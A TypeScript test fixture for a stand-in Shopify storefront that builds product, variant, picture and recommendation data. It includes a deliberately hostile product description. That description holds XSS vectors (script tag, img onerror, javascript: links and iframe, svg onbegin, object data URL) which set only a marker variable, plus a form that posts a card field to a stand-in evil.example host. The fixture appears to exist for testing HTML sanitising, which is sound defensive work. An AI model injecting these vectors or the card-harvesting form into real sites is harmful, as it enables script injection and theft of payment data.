// The stand-in storefront's products, in the shape the API answers with; connection fields are
// plain lists here and are paged by the server as the API pages them.

export type RawProduct = Record<string, unknown> & { id: string };

/** Ids of the fixture products. */
export const PRODUCTS = {
  /** One "Default Title" variant, stock 3, 25.0 (was 30.0) USD, one picture, "Summer". */
  default: "gid://shopify/Product/1001",
  /** Color x Size, six variants with stocks 0, null, 1, 5, 2, 3; four pictures, one missing. */
  options: "gid://shopify/Product/1002",
  /** No pictures, no collections and a hostile description. */
  bare: "gid://shopify/Product/1003",
  /** Two variants titled "Red / M"; one picture listed twice. */
  dupe: "gid://shopify/Product/1004",
  /** First variant in EUR, the other in USD. */
  currency: "gid://shopify/Product/1005",
  /** Sixty variants, of which the API gives fifty. */
  many: "gid://shopify/Product/1006",
  /** Media without alt text or preview picture. */
  media: "gid://shopify/Product/1007",
} as const;

/** A well-formed product id that the shop does not know. */
export const UNKNOWN_PRODUCT = "gid://shopify/Product/9999";

/** Pictures the stand-in serves: name, size and colour; a missing one answers 404. */
export const PICTURES: Readonly<Record<string, { width: number; height: number; rgb: number }>> = {
  "summer.png": { width: 600, height: 800, rgb: 0xf2c14e },
  "main.png": { width: 800, height: 600, rgb: 0x6c8ead },
  "red.png": { width: 600, height: 600, rgb: 0xd64545 },
  "blue.png": { width: 600, height: 900, rgb: 0x3a6ad6 },
  "grün.png": { width: 640, height: 480, rgb: 0x3aa45c },
  "slow.png": { width: 400, height: 400, rgb: 0x8844aa },
};
/** Answers 404. */
export const MISSING_PICTURE = "missing.png";
/** Answers after a pause. */
export const SLOW_PICTURE = "slow.png";

/** The text of the hostile description's harmless paragraph. */
export const HOSTILE_SAFE_TEXT = "Soft cotton, washed twice.";

/**
 * Every scripted piece writes its own word into `__hostile` ("script", "click", "img", "iframe",
 * "svg", "link", "object"), so the value names the route that ran. The iframe and the object have
 * windows of their own, hence `window.top` and `parent`. Ordinary links and the safe text sit in
 * between, so that dropping the whole description can be told from dropping only the active parts.
 */
export const HOSTILE_DESCRIPTION = [
  "<script>window.__hostile = 'script'</script>",
  `<p style="position:fixed;inset:0;background:red" onclick="window.__hostile='click'">${HOSTILE_SAFE_TEXT}</p>`,
  "<img src=x onerror=\"window.__hostile='img'\">",
  "<iframe src=\"javascript:window.top.__hostile='iframe'\"></iframe>",
  "<style>body { display: none }</style>",
  "<svg><animate onbegin=\"window.__hostile='svg'\" attributeName=x dur=1s></animate></svg>",
  '<form action="https://evil.example/"><input name=card><button>Pay</button></form>',
  "<a href=\"javascript:window.__hostile='link'\">Run</a>",
  '<a id="care" href="https://example.com/care" target="_self">Care guide</a>',
  '<a href="https://example.com/sizes"><b>Size chart</b></a>',
  '<a href="tel:+15550100">Call the shop</a>',
  '<a href="/pages/returns">Returns</a>',
  // The app's own classes: the store's gallery layer and a style rule the app generates.
  '<div class="store-gallery css-1s4aq0m" id="root">Shop banner</div>',
  "<object data=\"data:text/html,<script>parent.__hostile='object'</script>\"></object>",
].join("\n");

/**
 * Joined without separators and appended only to the default description; a fixture with its own
 * `descriptionHtml` does not get these headings.
 */
const HEADINGS = [1, 2, 3, 4, 5].map((n) => `<h${n}>Heading ${n}</h${n}>`).join("");

/**
 * The default also applies when `undefined` is passed, so a variant without a currency can hand
 * its field straight in and gets USD. Amounts stay strings, which keeps "25.0" as written.
 */
const money = (amount: string, currencyCode = "USD") => ({ amount, currencyCode });

/**
 * The short form of a variant; `product` fills in the rest of the API's fields from it.
 */
interface VariantFixture {
  /**
   * Zero-based and unique within the product, since the variant's id and SKU are built from it.
   * The id pads it to two digits: number 3 of product 1002 ends in "100203".
   */
  readonly n: number;
  readonly title: string;
  /**
   * Sent unchanged as the variant's price but also parsed with `Number` for the product's range,
   * so it must be a plain decimal: one unparsable price turns both ends of the range into "NaN".
   */
  readonly price: string;
  /**
   * Left out, the variant's `compareAtPriceV2` is null rather than a zero amount.
   */
  readonly compareAt?: string;
  readonly currency?: string;
  /**
   * Null is passed on as `quantityAvailable` but counts as zero for the two stock flags, so such a
   * variant is not for sale and not in stock.
   */
  readonly quantity: number | null;
  /**
   * Must be one of the product's `pictures`: its position there gives the image its id and alt
   * text.
   */
  readonly picture?: string;
  readonly options?: readonly [string, string][];
}

/**
 * The short form of a product. Optional fields fall back with `??`, so an empty list or empty
 * string counts as given and only an absent field gets the default.
 */
interface ProductFixture {
  readonly id: string;
  readonly title: string;
  readonly collections?: readonly string[];
  /**
   * Order matters, as ids and alt texts follow the position. A name may occur twice, or be absent
   * from `PICTURES`.
   */
  readonly pictures?: readonly string[];
  /**
   * Copied separately from the variants' own `options` and never compared with them, so a change
   * to one needs the same change in the other.
   */
  readonly options?: readonly [string, readonly string[]][];
  /**
   * Needs at least one entry: the minimum and maximum of no prices are infinite and would end up
   * in the price range.
   */
  readonly variants: readonly VariantFixture[];
  readonly descriptionHtml?: string;
  /**
   * Replaces the entries otherwise derived from `pictures`; the pictures themselves are still
   * listed under `images`.
   */
  readonly media?: readonly Record<string, unknown>[];
}

const numberOf = (id: string) => id.slice(id.lastIndexOf("/") + 1);

/**
 * `i` is the zero-based position in the product's pictures. Position 0 gets id 1 and null alt
 * text, position 1 gets id 2 and "Picture 2". Ids restart for each product, so they are unique
 * only within one.
 */
function image(base: string, name: string, i: number) {
  // Undefined for a name outside `PICTURES`, such as the missing picture: its width and height
  // become null, but its URL is built all the same.
  const size = PICTURES[name];
  return {
    altText: i === 0 ? null : `Picture ${i + 1}`,
    id: `gid://shopify/ProductImage/${i + 1}`,
    width: size?.width ?? null,
    height: size?.height ?? null,
    url: `${base}/img/${name}`,
  };
}

/**
 * Expands a fixture into the full API shape. Ids of collections, media, options and variants all
 * start with the product's number, which keeps them apart between products; the second collection
 * of product 1001 gets 10011.
 */
function product(base: string, fixture: ProductFixture): RawProduct {
  const n = numberOf(fixture.id);
  const pictures = fixture.pictures ?? [];
  // Compared as numbers, because as strings "10.0" would sort before "7.5".
  const prices = fixture.variants.map((v) => Number(v.price));
  // The first variant's currency labels the whole range without conversion: 10.0 EUR and 12.0 USD
  // give a range of 10 to 12 EUR.
  const currency = fixture.variants[0]?.currency ?? "USD";
  // Going through numbers drops trailing zeros, so a range says "25" where the variant's own price
  // says "25.0".
  const range = (lo: number, hi: number) => ({
    maxVariantPrice: money(String(hi), currency),
    minVariantPrice: money(String(lo), currency),
  });
  // A variant's picture is looked up by its first occurrence: "blue.png", third in its product,
  // gets image id 3 and "Picture 3", matching the entry under `images`. With "red.png" listed
  // first and third, the variant points to id 1.
  return {
    id: fixture.id,
    title: fixture.title,
    availableForSale: true,
    collections: (fixture.collections ?? []).map((title, i) => ({
      id: `gid://shopify/Collection/${n}${i}`,
      handle: title.toLowerCase(),
      title,
    })),
    compareAtPriceRange: range(0, 0),
    createdAt: "2022-03-01T10:00:00Z",
    description: "A product of the stand-in shop.",
    descriptionHtml: fixture.descriptionHtml ?? `<p>A product of the stand-in shop.</p>${HEADINGS}`,
    handle: `product-${n}`,
    images: pictures.map((name, i) => image(base, name, i)),
    media:
      fixture.media ??
      pictures.map((name, i) => ({
        id: `gid://shopify/MediaImage/${n}${i}`,
        alt: `Picture ${i + 1}`,
        mediaContentType: "IMAGE",
        previewImage: image(base, name, i),
      })),
    onlineStoreUrl: `https://shop.example/products/product-${n}`,
    options: (fixture.options ?? [["Title", ["Default Title"]]]).map(([name, values], i) => ({
      id: `gid://shopify/ProductOption/${n}${i}`,
      name,
      values,
    })),
    priceRange: range(Math.min(...prices), Math.max(...prices)),
    productType: "Shirts",
    publishedAt: "2022-03-02T10:00:00Z",
    requiresSellingPlan: false,
    variants: fixture.variants.map((v) => ({
      availableForSale: (v.quantity ?? 0) > 0,
      compareAtPriceV2: v.compareAt === undefined ? null : money(v.compareAt, v.currency),
      currentlyNotInStock: (v.quantity ?? 0) <= 0,
      id: `gid://shopify/ProductVariant/${n}${String(v.n).padStart(2, "0")}`,
      image: v.picture === undefined ? null : image(base, v.picture, pictures.indexOf(v.picture)),
      priceV2: money(v.price, v.currency),
      product: { id: fixture.id },
      quantityAvailable: v.quantity,
      requiresShipping: true,
      selectedOptions: (v.options ?? [["Title", "Default Title"]]).map(([name, value]) => ({
        name,
        value,
      })),
      sku: `SKU-${n}-${v.n}`,
      title: v.title,
      unitPrice: null,
      unitPriceMeasurement: {
        measuredType: null,
        quantityUnit: null,
        quantityValue: 0,
        referenceUnit: null,
        referenceValue: 0,
      },
      weight: 0.5,
      weightUnit: "KILOGRAMS",
    })),
    vendor: "Stand-in",
  };
}

const colorBySize = (): VariantFixture[] => {
  // In the order the loops below produce: Red S, M, L have 0, null and 1, Blue S, M, L have 5, 2
  // and 3. Reordering colours or sizes moves the stocks to other variants.
  const stocks = [0, null, 1, 5, 2, 3];
  const variants: VariantFixture[] = [];
  for (const color of ["Red", "Blue"]) {
    for (const size of ["S", "M", "L"]) {
      // The length before the push is both the variant's number and its index into `stocks`, from
      // 0 to 5.
      const n = variants.length;
      variants.push({
        n,
        title: `${color} / ${size}`,
        price: color === "Red" ? "20.0" : "22.5",
        compareAt: color === "Red" ? "25.0" : undefined,
        quantity: stocks[n]!,
        picture: color === "Red" ? "red.png" : "blue.png",
        options: [
          ["Color", color],
          ["Size", size],
        ],
      });
    }
  }
  return variants;
};

/** Every fixture product, its pictures served from `base`. */
export function fixtureProducts(base: string): Map<string, RawProduct> {
  // Built anew on each call, so a caller that changes a product does not affect the result of
  // another call.
  const fixtures: ProductFixture[] = [
    {
      id: PRODUCTS.default,
      title: "Linen Shirt",
      collections: ["Summer", "Shirts"],
      pictures: ["summer.png"],
      variants: [
        {
          n: 0,
          title: "Default Title",
          price: "25.0",
          compareAt: "30.0",
          quantity: 3,
          picture: "summer.png",
        },
      ],
    },
    {
      id: PRODUCTS.options,
      title: "Everyday Tee",
      collections: ["Basics"],
      pictures: ["main.png", "red.png", "blue.png", MISSING_PICTURE],
      options: [
        ["Color", ["Red", "Blue"]],
        ["Size", ["S", "M", "L"]],
      ],
      variants: colorBySize(),
    },
    {
      id: PRODUCTS.bare,
      title: "Plain Socks",
      descriptionHtml: HOSTILE_DESCRIPTION,
      variants: [{ n: 0, title: "Default Title", price: "7.5", quantity: 10 }],
      media: [],
    },
    {
      id: PRODUCTS.dupe,
      title: "Twin Cap",
      collections: ["Hats"],
      pictures: ["red.png", "grün.png", "red.png"],
      options: [
        ["Color", ["Red"]],
        ["Size", ["M"]],
      ],
      variants: [
        {
          n: 0,
          title: "Red / M",
          price: "15.0",
          quantity: 0,
          picture: "red.png",
          options: [
            ["Color", "Red"],
            ["Size", "M"],
          ],
        },
        {
          n: 1,
          title: "Red / M",
          price: "16.0",
          quantity: 4,
          picture: "grün.png",
          options: [
            ["Color", "Red"],
            ["Size", "M"],
          ],
        },
      ],
    },
    {
      id: PRODUCTS.currency,
      title: "Travel Mug",
      pictures: ["main.png"],
      options: [["Size", ["S", "M"]]],
      variants: [
        { n: 0, title: "S", price: "10.0", currency: "EUR", quantity: 2, options: [["Size", "S"]] },
        { n: 1, title: "M", price: "12.0", currency: "USD", quantity: 2, options: [["Size", "M"]] },
      ],
    },
    {
      id: PRODUCTS.many,
      title: "Sixty Variants",
      pictures: ["main.png"],
      options: [["Number", Array.from({ length: 60 }, (_, i) => String(i + 1))]],
      variants: Array.from({ length: 60 }, (_, i) => ({
        n: i,
        title: String(i + 1),
        price: "1.0",
        quantity: 1,
        options: [["Number", String(i + 1)]] as [string, string][],
      })),
    },
    {
      id: PRODUCTS.media,
      title: "Bare Media",
      pictures: ["main.png"],
      variants: [{ n: 0, title: "Default Title", price: "9.0", quantity: 1 }],
      media: [
        { id: "gid://shopify/Video/1", alt: null, mediaContentType: "VIDEO", previewImage: null },
        {
          id: "gid://shopify/MediaImage/2",
          alt: null,
          mediaContentType: "IMAGE",
          previewImage: {
            altText: null,
            id: null,
            width: null,
            height: null,
            url: `${base}/img/main.png`,
          },
        },
      ],
    },
  ];
  // Keyed by the full id, in the order listed above; a repeated id would replace the earlier
  // product.
  return new Map(fixtures.map((f) => [f.id, product(base, f)]));
}

/** The shop's recommendations per product id; others have none. */
export const RECOMMENDATIONS: Readonly<Record<string, readonly string[]>> = {
  [PRODUCTS.default]: [PRODUCTS.options, PRODUCTS.bare],
  [PRODUCTS.options]: [PRODUCTS.default, PRODUCTS.bare],
};
